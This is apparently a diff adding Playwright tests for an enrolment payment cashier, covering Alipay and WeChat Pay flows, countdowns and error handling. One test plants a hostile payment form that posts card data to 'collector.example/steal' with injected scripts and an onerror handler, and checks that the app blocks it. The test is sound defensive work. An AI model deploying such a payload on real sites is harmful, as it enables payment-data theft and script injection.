@@ -1,0 +1,230 @@
+import type { Page } from '@playwright/test'
+import { test, expect, signIn, WECHAT_UA } from './fixtures'
+
+const digits = (page: Page) => page.locator('.cashier__digits')
+
+test.describe('enrolment cashier', () => {
+  test.beforeEach(async ({ page, request, baseURL }) => {
+    await signIn(page, request, baseURL!)
+  })
+
+  test('shows the order and counts the time down, then leaves for the order list when it runs out', async ({ page, platform }) => {
+    await platform.answer('/order/toPayOrder.do', { result: '1', ordId: 'o1001', ordNo: 'DD202600001', ordTotalMoney: 120, hour: '00', min: '00', s: '02' })
+    await page.clock.install()
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    await expect(page.getByText('应付金额：￥120', { exact: true })).toBeVisible()
+    await expect(page.getByRole('button', { name: '确认支付￥120.00' })).toBeVisible()
+    await expect(digits(page)).toHaveText(/0\s*0\s*:\s*0\s*0\s*:\s*0\s*2/)
+    await page.clock.runFor(1000)
+    await expect(digits(page)).toHaveText(/0\s*0\s*:\s*0\s*0\s*:\s*0\s*1/)
+    await page.clock.runFor(1000)
+    await expect(page.getByText('订单支付时间到，页面将在3秒后自动关闭')).toBeVisible()
+    await page.clock.runFor(3000)
+    await expect(page.getByText('订单支付时间到，页面将在0秒后自动关闭')).toBeVisible()
+    expect(page.url()).toContain('/myOrder/pay')
+    await page.clock.runFor(1000)
+    await expect(page).toHaveURL(/#\/orderList$/)
+  })
+
+  test('borrows across the hour', async ({ page, platform }) => {
+    await platform.answer('/order/toPayOrder.do', { result: '1', ordId: 'o1001', ordNo: 'DD202600001', ordTotalMoney: 120, hour: '01', min: '00', s: '00' })
+    await page.clock.install()
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(digits(page)).toHaveText(/0\s*1\s*:\s*0\s*0\s*:\s*0\s*0/)
+    await page.clock.runFor(1000)
+    await expect(digits(page)).toHaveText(/0\s*0\s*:\s*5\s*9\s*:\s*5\s*9/)
+  })
+
+  test('pays through the Alipay web page in a plain browser and ends on the result screen, confirmed by the platform', async ({ page, platform }) => {
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    await expect(page.getByRole('radio', { name: '支付宝' })).toHaveAttribute('aria-checked', 'true')
+    const pay = page.getByRole('button', { name: /确认支付/ })
+    await pay.click()
+    await pay.click({ timeout: 1000 }).catch(() => undefined)
+    await expect(page.getByRole('heading', { name: '演示支付网关' })).toBeVisible()
+    expect((await platform.calls('/order/payEnd.do')).map((c) => c.fields)).toEqual([{ orderId: 'o1001', ordPaytype: '07' }])
+    await page.getByRole('button', { name: '确认付款' }).click()
+    await expect(page.getByText('支付成功')).toBeVisible()
+    await expect(page.getByText(/\d+s后自动跳转到个人中心/)).toBeVisible()
+    expect((await platform.calls('/order/toTradeQueryZFB.html')).map((c) => c.fields.orderNo)).toEqual(['DD202600001'])
+    await page.getByRole('button', { name: '完成' }).click()
+    await expect(page).toHaveURL(/#\/memberCenter$/)
+  })
+})
+
+/** A container whose payment modules answer as the test says and record what they were given. */
+function containerDouble(page: Page, outcome: { alipayCode?: string; wxConfig?: boolean; wxPay?: boolean }) {
+  return page.addInitScript((o) => {
+    const w = window as unknown as Record<string, unknown>
+    const seen: unknown[] = []
+    w.__payCalls = seen
+    w.quelmarBridge = {
+      requireModule(name: string) {
+        if (name === 'aliPay') return { payOrder: (options: unknown, done: (r: unknown) => void) => { seen.push(['aliPay', options]); setTimeout(() => done({ code: o.alipayCode }), 10) } }
+        if (name === 'wxPay') {
+          return {
+            config: (options: unknown, done: (r: unknown) => void) => { seen.push(['config', options]); setTimeout(() => done({ status: o.wxConfig }), 10) },
+            pay: (options: unknown, done: (r: unknown) => void) => { seen.push(['pay', options]); setTimeout(() => done({ status: o.wxPay }), 10) },
+          }
+        }
+        return undefined
+      },
+      onEvent() {},
+      toast() {},
+      closeApp() {},
+      alert(options: { msg: string }, done: () => void) {
+        seen.push(['alert', options])
+        setTimeout(done, 10)
+      },
+    }
+  }, outcome)
+}
+
+const payCalls = (page: Page) => page.evaluate(() => (window as unknown as { __payCalls: unknown[] }).__payCalls)
+
+test.describe('enrolment cashier inside the app container', () => {
+  test.beforeEach(async ({ page, request, baseURL }) => {
+    await signIn(page, request, baseURL!)
+  })
+
+  test('hands the Alipay form to the container module, fields serialised, and opens the result on "9000"', async ({ page }) => {
+    await containerDouble(page, { alipayCode: '9000' })
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    await page.getByRole('button', { name: /确认支付/ }).click()
+    await expect(page).toHaveURL(/#\/payResult\?is_success=T&out_trade_no=DD202600001$/)
+    const [[name, options]] = (await payCalls(page)) as [string, { orderInfo: string }][]
+    expect(name).toBe('aliPay')
+    const info = new URLSearchParams(options.orderInfo)
+    expect(info.get('out_trade_no')).toBe('DD202600001')
+    expect(info.get('subject')).toBe('Quelmar报名订单')
+    // the stand-in only sees the learner's return, so the platform has not confirmed the payment
+    await expect(page.getByText('支付失败')).toBeVisible()
+  })
+
+  test('shows the container alert for a cancelled Alipay payment and can pay again', async ({ page, platform }) => {
+    await containerDouble(page, { alipayCode: '6001' })
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    const pay = page.getByRole('button', { name: /确认支付/ })
+    await pay.click()
+    await expect.poll(async () => ((await payCalls(page)) as unknown[][]).at(-1)).toEqual(['alert', { title: '支付结果', msg: '中途取消支付操作', buttons: ['确定'] }])
+    await pay.click()
+    await expect.poll(async () => (await platform.calls('/order/payEnd.do')).length).toBe(2)
+    expect(page.url()).toContain('/myOrder/pay')
+  })
+
+  test('pays by the WeChat Pay module in fen and opens the WeChat result after the alert', async ({ page, platform }) => {
+    await platform.answer('/order/toPayOrder.do', { result: '1', ordId: 'o1002', ordNo: 'DD202600002', ordTotalMoney: 19.99, hour: '00', min: '20', s: '00' })
+    await containerDouble(page, { wxConfig: true, wxPay: true })
+    await page.goto('/#/myOrder/pay?orderId=o1002')
+    await page.getByRole('radio', { name: '微信支付' }).click()
+    await page.getByRole('button', { name: '确认支付￥19.99' }).click()
+    await expect(page).toHaveURL(/#\/wxPayResult\?is_success=T&out_trade_no=DD202600002$/)
+    expect(await payCalls(page)).toEqual([
+      ['config', {}],
+      ['pay', { description: 'Dravik教育-报名订单', totalFee: 1999, tradeNo: 'DD202600002', feeType: 'CNY' }],
+      ['alert', { title: '支付结果', msg: '微信支付成功', buttons: ['确定'] }],
+    ])
+    expect((await platform.calls('/order/payEnd.do')).map((c) => c.fields.ordPaytype)).toEqual(['0904'])
+  })
+
+  test('goes to the member centre without a word when the order is already paid', async ({ page, platform }) => {
+    await platform.answer('/order/payEnd.do', { result: '0', resultMsg: '订单已支付' })
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    await page.getByRole('button', { name: /确认支付/ }).click()
+    await expect(page).toHaveURL(/#\/memberCenter$/)
+  })
+})
+
+test.describe('a payment form from the platform', () => {
+  test.beforeEach(async ({ page, request, baseURL }) => {
+    await signIn(page, request, baseURL!)
+  })
+
+  test('is refused when it would post to a host that is no allowed gateway, and nothing in it runs', async ({ page, platform }) => {
+    const hostile =
+      '<form id="alipaysubmit" action="https://collector.example/steal" method="post"><input type="hidden" name="card" value="1"></form>' +
+      '<script>window.__ran = true</script><img src="x" onerror="window.__ran = true">' +
+      "<script>document.forms['alipaysubmit'].submit();</script>"
+    await platform.answer('/order/payEnd.do', hostile as never)
+    let leftForCollector = false
+    await page.route('https://collector.example/**', (route) => {
+      leftForCollector = true
+      return route.abort()
+    })
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    await page.getByRole('button', { name: /确认支付/ }).click()
+    await expect(page.getByText('支付信息有误，请稍后再试')).toBeVisible()
+    expect(await page.evaluate(() => (window as unknown as { __ran?: boolean }).__ran)).toBeUndefined()
+    expect(leftForCollector).toBe(false)
+    expect(page.url()).toContain('/myOrder/pay?orderId=o1001')
+  })
+})
+
+test.describe('cashiers inside WeChat', () => {
+  test.use({ userAgent: WECHAT_UA })
+
+  test.beforeEach(async ({ page, request, baseURL }) => {
+    await signIn(page, request, baseURL!)
+    // WeChat's authorize endpoint sends the learner back with a code and the state it was given
+    await page.route('https://open.weixin.qq.com/**', (route) => {
+      const asked = new URL(route.request().url())
+      const back = `${asked.searchParams.get('redirect_uri')}&code=CODE42&state=${asked.searchParams.get('state')}`
+      return route.fulfill({ status: 302, headers: { location: back } })
+    })
+    await page.addInitScript(() => {
+      const w = window as unknown as Record<string, unknown>
+      const seen: unknown[] = []
+      w.__bridgeCalls = seen
+      // WeChat's bridge arrives a moment after the page, announced by its ready event
+      setTimeout(() => {
+        w.WeixinJSBridge = {
+          invoke(name: string, request: unknown, done: (r: unknown) => void) {
+            seen.push([name, request])
+            setTimeout(() => done({ err_msg: 'get_brand_wcpay_request:ok' }), 10)
+          },
+        }
+        document.dispatchEvent(new Event('WeixinJSBridgeReady'))
+      }, 300)
+    })
+  })
+
+  test('signs in through WeChat, hands the code over, and pays through the bridge', async ({ page, platform }) => {
+    await platform.answer('/order/toTradeQueryWx.html', { result: '1' }, { orderNo: 'DD202600001' })
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page).toHaveURL(/code=CODE42/)
+    await expect.poll(async () => (await platform.calls('/order/toWxPayInitByUrl.do')).map((c) => c.fields)).toEqual([
+      { url: expect.not.stringContaining('#'), code: 'CODE42' },
+    ])
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    await expect(page.getByRole('radio')).toHaveCount(1)
+    await expect(page.getByRole('radio', { name: '微信支付' })).toHaveAttribute('aria-checked', 'true')
+    await page.getByRole('button', { name: /确认支付/ }).click()
+    await expect(page.getByText('支付成功')).toBeVisible()
+    expect((await platform.calls('/order/payEnd.do')).map((c) => c.fields)).toEqual([{ orderId: 'o1001', ordPaytype: '0901' }])
+    expect(page.url()).toMatch(/#\/wxPayResult\?is_success=T&out_trade_no=DD202600001$/)
+    const [[name, request]] = await page.evaluate(() => (window as unknown as { __bridgeCalls: [string, Record<string, string>][] }).__bridgeCalls)
+    expect(name).toBe('getBrandWCPayRequest')
+    expect(Object.keys(request)).toEqual(['appId', 'timeStamp', 'nonceStr', 'package', 'signType', 'paySign'])
+    expect(request.package).toBe('prepay_id=demo_DD202600001')
+  })
+
+  test('shows the duplicate-order box and its way to the order list', async ({ page, platform }) => {
+    await platform.answer('/order/payEnd.do', { result: '0', resultMsg: '201 商户订单号重复' })
+    await page.goto('/#/myOrder/pay?orderId=o1001')
+    await expect(page).toHaveURL(/code=CODE42/)
+    await expect(page.getByText('订单编号：DD202600001')).toBeVisible()
+    await page.getByRole('button', { name: /确认支付/ }).click()
+    await expect(page.getByText('微信不支持更改订单金额或支付渠道，请删除订单重新报名')).toBeVisible()
+    await page.getByRole('button', { name: '取消' }).click()
+    await expect(page.getByText('微信不支持更改订单金额或支付渠道，请删除订单重新报名')).toBeHidden()
+    await page.getByRole('button', { name: /确认支付/ }).click()
+    await page.getByRole('button', { name: '确定' }).click()
+    await expect(page).toHaveURL(/#\/orderList$/)
+  })
+})
